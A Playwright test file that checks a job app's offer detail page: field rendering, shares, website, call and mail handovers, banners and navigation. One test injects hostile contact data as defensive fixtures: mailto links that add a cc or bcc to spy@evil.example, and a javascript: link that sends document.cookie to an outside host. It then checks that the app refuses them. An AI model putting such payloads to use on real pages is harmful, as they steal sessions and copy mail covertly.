/*
 * Opens single job offers in the app and checks what their detail page shows, hands to other apps
 * and does on the way back. Most tests sign in with the same seeded account, choose an offer by
 * its id and then work inside the locator that openOffer returns. Where the seed lacks the needed
 * data, changeOffer rewrites the platform's reply, which has to be arranged before the offer
 * opens. Shares, opened websites, calls and mails are compared with recorded lists, so an extra
 * handover fails a test just as a missing one does.
 */
import type { Locator, Page } from '@playwright/test';
import { expect, screenshot, test, type StandInControl } from './fixtures.ts';
import { jobsTab, openOffer } from './jobs_support.ts';
import {
  COMPLETE,
  handOvers,
  recordExternalHandOvers,
  recordHandOvers,
  route,
  t,
  tab,
} from './journey_support.ts';

// The texts shared and the addresses opened.
const recorded = async (page: Page) => {
  const { shared, opened } = await handOvers(page);
  // A share without text becomes an empty string instead of being dropped, so the length of the
  // list still tells how often something was shared.
  return { shared: shared.map((data) => data.text ?? ''), opened };
};

/**
 * The detail page scrolls in its own element, so that element is moved and not the window. The
 * callback runs in the browser and can't see `to`, which is why it is passed along as an argument.
 * scrollHeight is more than the largest possible offset; the browser limits it to the end.
 */
async function scrollPage(detail: Locator, to: 'top' | 'bottom') {
  await detail.getByTestId('job-detail-page').evaluate((element, where) => {
    element.scrollTop = where === 'top' ? 0 : element.scrollHeight;
  }, to);
}

/**
 * Exact, because names match as substrings otherwise: "Contact" would also find "Contact details",
 * and "Kontakt" would find "Kontaktdaten", and an assertion on two matches fails.
 */
const heading = (detail: Locator, name: string) =>
  detail.getByRole('heading', { name, exact: true });

type OfferJson = { jobGiverInfo: Record<string, unknown> } & Record<string, unknown>;

// The platform's details of an offer, changed on their way to the app.
async function changeOffer(
  page: Page,
  standIn: StandInControl,
  id: number,
  change: (offer: OfferJson) => void,
) {
  // The address includes the id, so the details of other offers arrive unchanged. Only requests
  // made after this registration are caught, so call it before openOffer.
  await page.route(`${standIn.url}/api/v5/JobSeeker/GetJobOfferInfo/${String(id)}`, async (r) => {
    // Other methods, such as the preflight of a cross-origin request, carry no offer to parse and
    // go on to the next handler or the network.
    if (r.request().method() !== 'GET') return r.fallback();
    const response = await r.fetch();
    const offer = (await response.json()) as OfferJson;
    // `change` edits the parsed offer in place and returns nothing; the reply then keeps its real
    // status and headers and gets the edited offer as its body.
    change(offer);
    return r.fulfill({ response, json: offer });
  });
}

test('the offer with every field shows every row, shares its link and opens the website', async ({
  page,
  language,
}) => {
  await recordHandOvers(page);
  const detail = await openOffer(page, language, COMPLETE, 101);
  await expect(
    detail.getByRole('heading', { name: 'Servicekraft (m/w/d) im Kaffeehaus', level: 1 }),
  ).toBeVisible();
  // Checked after the title is visible: on a page that has not rendered yet, a count of zero would
  // pass at once and prove nothing.
  await expect(detail.getByTestId('job-state-banner')).toHaveCount(0);
  await expect(
    detail.getByText(t(language, 'Gastronomy', 'Gastronomie'), { exact: true }),
  ).toBeVisible();
  await expect(heading(detail, t(language, 'Company', 'Unternehmen'))).toBeVisible();
  await expect(detail.getByText('Café Lindenhof GmbH')).toBeVisible();
  await expect(
    detail.getByRole('img', { name: t(language, 'Company logo', 'Firmenlogo') }),
  ).toBeVisible();
  await expect(heading(detail, t(language, 'Contact details', 'Kontaktdaten'))).toBeVisible();
  // The web address is cut after 30 characters.
  await expect(
    detail.getByText('https://www.cafe-lindenhof.exa...', { exact: true }),
  ).toBeVisible();
  await expect(detail.getByText('Maria Lindner', { exact: true })).toBeVisible();
  await expect(detail.getByText('jobs@cafe-lindenhof.example', { exact: true })).toBeVisible();
  await expect(detail.getByText('+43 1 512 34 56', { exact: true })).toBeVisible();
  await expect(
    detail.getByRole('button', { name: t(language, 'Write an e-mail', 'E-Mail schreiben') }),
  ).toBeVisible();
  await expect(detail.getByRole('button', { name: t(language, 'Call', 'Anrufen') })).toBeVisible();
  await expect(
    detail.getByText(t(language, 'From Feb 1, 2027', 'Ab 1. Feb. 2027'), { exact: true }),
  ).toBeVisible();
  await expect(detail.getByText('30.0', { exact: true })).toBeVisible();
  await expect(heading(detail, t(language, 'Contact', 'Kontakt'))).toBeVisible();
  // Found by its tag, so this also shows that the bold markup arrives as an element and not as
  // literal text.
  await expect(detail.locator('strong', { hasText: 'Frau Lindner' })).toBeVisible();
  await screenshot(page, 'job-detail-full-top', language);

  await detail.getByTestId('job-map').scrollIntoViewIfNeeded();
  await expect(
    detail.getByText(
      t(
        language,
        'Kärntner Straße 21, 1010 Wien, Austria',
        'Kärntner Straße 21, 1010 Wien, Österreich',
      ),
      { exact: true },
    ),
  ).toBeVisible();
  await expect(
    heading(detail, t(language, 'Search in the state', 'Suche im Bundesland')),
  ).toBeVisible();
  await expect(detail.getByText(t(language, 'Vienna', 'Wien'), { exact: true })).toBeVisible();
  await expect(
    heading(detail, t(language, 'Requirements and notes', 'Anforderung und Hinweise')),
  ).toBeVisible();
  // The role makes sure that the list in the notes is still a list on the page, not just its
  // words.
  await expect(
    detail.getByRole('listitem').filter({ hasText: 'Freundliches Auftreten' }),
  ).toBeVisible();
  await expect(
    detail.getByRole('img', {
      name: t(
        language,
        'Map of the place of work: 48.2049° N, 16.3707° E',
        'Karte des Arbeitsortes: 48,2049° N, 16,3707° O',
      ),
    }),
  ).toBeVisible();
  await screenshot(page, 'job-detail-full-middle', language);

  await scrollPage(detail, 'bottom');
  await expect(
    detail.getByText(t(language, 'Per hour, Gross', 'Pro Stunde, Brutto'), { exact: true }),
  ).toBeVisible();
  await expect(detail.getByText(t(language, '€12.50', '12,50 €'), { exact: true })).toBeVisible();
  await expect(
    detail.getByText(t(language, 'Ends with: Sep 30, 2027', 'Endet mit: 30. Sept. 2027'), {
      exact: true,
    }),
  ).toBeVisible();
  await expect(
    detail.getByRole('button', { name: t(language, 'REMOVE', 'ENTFERNEN') }),
  ).toBeVisible();
  await expect(
    detail.getByRole('button', { name: t(language, 'APPLY', 'BEWERBEN') }),
  ).toBeVisible();
  await screenshot(page, 'job-detail-full-bottom', language);

  await scrollPage(detail, 'top');
  await detail.getByRole('button', { name: t(language, 'Share', 'Teilen'), exact: true }).click();
  await detail
    .getByRole('button', { name: t(language, 'Open website', 'Webseite öffnen') })
    .click();
  // Polled, since the handovers may be recorded a moment after the clicks. The match is exact,
  // down to the space before the line break in the shared text, and the opened address has the
  // closing slash that the seeded text need not have.
  await expect
    .poll(async () => recorded(page))
    .toEqual({
      shared: [
        t(
          language,
          'You might be interested in this job: https://www.quorvane.example/job/servicekraft-kaffeehaus-wien-101?utm_source=shared \nApply quickly and easily with Quorvane',
          'Dieser Job könnte dich interessieren: https://www.quorvane.example/job/servicekraft-kaffeehaus-wien-101?utm_source=shared \nBewirb dich gleich einfach und schnell mit Quorvane',
        ),
      ],
      opened: ['https://www.cafe-lindenhof.example/'],
    });
});

test('the offer with only the required fields shows none of the optional rows', async ({
  page,
  language,
}) => {
  const detail = await openOffer(page, language, COMPLETE, 117);
  await expect(
    detail.getByRole('heading', { name: 'Aushilfe (m/w/d) für den Flohmarkt', level: 1 }),
  ).toBeVisible();
  // The title above has to be visible first; the zero counts from here on are only meaningful once
  // the offer is drawn.
  await expect(
    detail.getByRole('button', { name: t(language, 'Share', 'Teilen'), exact: true }),
  ).toHaveCount(0);
  await expect(
    detail.getByRole('img', { name: t(language, 'Company logo', 'Firmenlogo') }),
  ).toHaveCount(0);
  await expect(
    detail.getByRole('button', { name: t(language, 'Open website', 'Webseite öffnen') }),
  ).toHaveCount(0);
  await expect(detail.getByRole('button', { name: t(language, 'Call', 'Anrufen') })).toHaveCount(0);
  await expect(detail.getByText('hallo@flohmarkt-neubau.example', { exact: true })).toBeVisible();
  await expect(
    detail.getByText(t(language, 'From Now', 'Ab sofort'), { exact: true }),
  ).toBeVisible();
  // Without `exact`, "8.0" would also be found inside a number such as "18.0".
  await expect(detail.getByText('8.0', { exact: true })).toBeVisible();
  await expect(
    heading(detail, t(language, 'Search in the state', 'Suche im Bundesland')),
  ).toHaveCount(0);
  await expect(
    heading(detail, t(language, 'Requirements and notes', 'Anforderung und Hinweise')),
  ).toHaveCount(0);
  await screenshot(page, 'job-detail-sparse-top', language);

  await scrollPage(detail, 'bottom');
  await expect(
    detail.getByText(t(language, 'By arrangement', 'Nach Vereinbarung'), { exact: true }),
  ).toBeVisible();
  await expect(
    detail.getByText(t(language, 'Unlimited', 'Unbefristet'), { exact: true }),
  ).toBeVisible();
  await screenshot(page, 'job-detail-sparse-bottom', language);
});

test('the banners of an invitation and of a binding commitment', async ({ page, language }) => {
  const invited = await openOffer(page, language, COMPLETE, 104);
  const banner = invited.getByTestId('job-state-banner');
  await expect(banner).toHaveText(
    t(
      language,
      'You received an invitation, ACCEPT immediately to get the job.',
      'Du hast eine Einladung erhalten, gleich ZUSAGEN um den Job zu bekommen.',
    ),
  );
  await expect(banner.getByTestId('one-check')).toBeVisible();
  await expect(
    invited.getByRole('button', { name: t(language, 'DECLINE', 'ABSAGEN') }),
  ).toBeVisible();
  await expect(
    invited.getByRole('button', { name: t(language, 'ACCEPT', 'ZUSAGEN') }),
  ).toBeVisible();
  await screenshot(page, 'job-detail-invited', language);

  // A fresh load that puts the offer on top of the list in the jobs tab. The path has to be
  // encoded: a bare "#" would start the URL's fragment and cut off the id. "&", "+" and "#" become
  // %26, %2B and %23.
  await page.goto(
    `/TabBar;jobsPath=${encodeURIComponent('JobListOverView&JobOfferDetail+id#105')}`,
  );
  const accepted = jobsTab(page).locator(route('JobOfferDetail'));
  await expect(accepted.getByTestId('two-checks')).toBeVisible();
  // Once the commitment is binding there is nothing left to answer, so the buttons are gone; the
  // visible checks before this line prove that the offer has loaded.
  await expect(accepted.getByTestId('job-state-buttons')).toHaveCount(0);
  await screenshot(page, 'job-detail-accepted', language);
});

test('an unknown offer shows "No job offer found"', async ({ page, language }) => {
  const detail = await openOffer(page, language, COMPLETE, 9999);
  await expect(
    detail.getByRole('heading', {
      name: t(language, 'No job offer found', 'Kein Jobangebot gefunden'),
    }),
  ).toBeVisible();
  await expect(
    detail.getByText(
      t(
        language,
        'Unfortunately, this job offer no longer exists.',
        'Leider existiert dieses Jobangebot nicht mehr.',
      ),
    ),
  ).toBeVisible();
  await screenshot(page, 'job-detail-not-found', language);
  // Even without an offer to show, Back has to lead to the list.
  await detail.getByRole('button', { name: t(language, 'Back', 'Zurück') }).click();
  await expect(jobsTab(page).locator(route('JobListOverView'))).toBeVisible();
});

test('hostile contact data opens no mail with extra fields and dials only digits', async ({
  page,
  standIn,
  language,
}) => {
  const website = 'mailto:chef@cafe-lindenhof.example?cc=spy@evil.example&body=Hallo';
  await changeOffer(page, standIn, 101, (offer) => {
    offer.jobGiverInfo.websiteUrl = website;
    // Spaces, brackets and the hyphen must go while the plus stays: "+43 (1) 234 56-78" is dialled
    // as tel:+4312345678.
    offer.jobGiverInfo.phoneNumber = '+43 (1) 234 56-78';
    // Four links with different fates: the mail with a bcc field and the script must hand over
    // nothing, the phone number loses its spaces, and the plain mail address passes as it is.
    offer.interviewInfo =
      '<p>Bitte <a href="mailto:jobs@cafe-lindenhof.example?bcc=spy@evil.example">schreiben</a>, ' +
      `<a href="javascript:fetch('https://x.example/'+document.cookie)">bewerben</a> oder ` +
      '<a href="tel:+43 1 512 34 56">anrufen</a>.</p>' +
      '<p><a href="mailto:jobs@cafe-lindenhof.example">E-Mail an Frau Lindner</a></p>';
  });
  const detail = await openOffer(page, language, COMPLETE, 101);
  // Returns a function that reads the record so far, and has to run before the first click whose
  // handover counts.
  const handed = await recordExternalHandOvers(page);

  await detail
    .getByRole('button', { name: t(language, 'Open website', 'Webseite öffnen') })
    .click();
  await expect(page.getByRole('alert')).toHaveText(
    t(
      language,
      `Could not launch: ${website}`,
      `Die Seite: ${website} konnte nicht geladen werden`,
    ),
  );
  await screenshot(page, 'job-detail-hostile-contact', language);

  await detail.getByRole('button', { name: t(language, 'Call', 'Anrufen') }).click();
  // The record holds the call alone, so the click on the website before it handed over nothing.
  await expect.poll(handed).toEqual(['tel:+4312345678']);

  // The search is limited to this paragraph because the German mail button, "E-Mail schreiben",
  // contains "schreiben" too.
  const interview = detail.getByText('Bitte schreiben');
  await interview.getByText('schreiben').click();
  await interview.getByText('bewerben').click();
  await expect(interview.getByText('bewerben')).not.toHaveAttribute('href');
  await interview.getByText('anrufen').click();
  await detail.getByText('E-Mail an Frau Lindner').click();
  // The record keeps growing, so the first entry is still the call from the button. The two
  // refused links were clicked before the accepted ones; a handover from either would stand in
  // between and break the match.
  await expect
    .poll(handed)
    .toEqual(['tel:+4312345678', 'tel:+4315123456', 'mailto:jobs@cafe-lindenhof.example']);
});

test('after a call and a mail the page still reacts: the tabs switch and Back goes back', async ({
  page,
  language,
}) => {
  const detail = await openOffer(page, language, COMPLETE, 101);
  // The browser's own handover of the addresses, with nothing in between.
  await detail.getByRole('button', { name: t(language, 'Call', 'Anrufen') }).click();
  await detail
    .getByRole('button', { name: t(language, 'Write an e-mail', 'E-Mail schreiben') })
    .click();

  await tab(page, language, 'More', 'Mehr').click();
  await expect(page.locator('[data-tab="more"]').locator(route('More'))).toBeVisible();
  await tab(page, language, 'Jobs', 'Jobs').click();
  // The jobs tab keeps its open offer while another tab is shown.
  await expect(detail).toBeVisible();
  // One step back closes the offer; it must not return to the More tab visited in between.
  await page.goBack();
  await expect(jobsTab(page).locator(route('JobListOverView'))).toBeVisible();
  // The offer has to be removed from the tab, not merely covered by the list.
  await expect(jobsTab(page).locator(route('JobOfferDetail'))).toHaveCount(0);
});

test('a website without a scheme opens as https', async ({ page, standIn, language }) => {
  await changeOffer(page, standIn, 101, (offer) => {
    offer.jobGiverInfo.websiteUrl = 'www.cafe-lindenhof.example';
  });
  await recordHandOvers(page);
  const detail = await openOffer(page, language, COMPLETE, 101);
  await expect(detail.getByText('www.cafe-lindenhof.example', { exact: true })).toBeVisible();
  await detail
    .getByRole('button', { name: t(language, 'Open website', 'Webseite öffnen') })
    .click();
  await expect
    .poll(async () => (await handOvers(page)).opened)
    .toEqual(['https://www.cafe-lindenhof.example/']);
});
